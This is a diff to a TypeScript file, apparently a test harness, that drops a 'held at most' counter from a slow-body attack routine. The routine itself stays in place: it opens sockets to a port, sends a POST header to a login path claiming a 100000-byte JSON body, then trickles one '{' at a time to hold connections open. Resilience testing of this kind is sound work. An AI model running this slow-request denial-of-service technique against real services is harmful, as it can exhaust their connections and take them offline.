@@ -20,12 +20,10 @@ export interface SlowBodyCounts {
   cut: number;
   /** Could not even connect. */
   failed: number;
-  /** Most connections the service held open at one time. */
-  heldAtMost: number;
 }
 
 function attack(port: number): { stop(): SlowBodyCounts } {
-  const counts: SlowBodyCounts = { opened: 0, refused: 0, cut: 0, failed: 0, heldAtMost: 0 };
+  const counts: SlowBodyCounts = { opened: 0, refused: 0, cut: 0, failed: 0 };
   const live = new Set<net.Socket>();
   let running = true;
   let next = 0;
@@ -37,7 +35,6 @@ function attack(port: number): { stop(): SlowBodyCounts } {
     socket.on('connect', () => {
       counts.opened++;
       live.add(socket);
-      counts.heldAtMost = Math.max(counts.heldAtMost, live.size);
       socket.write('POST /fbacs/access/ui/QZCPSP-FRONT/do/QZCPSPLOGIN010 HTTP/1.1\r\nHost: x\r\nContent-Type: application/json\r\nContent-Length: 100000\r\n\r\n');
       trickle = setInterval(() => socket.write('{'), TRICKLE_MS);
     });
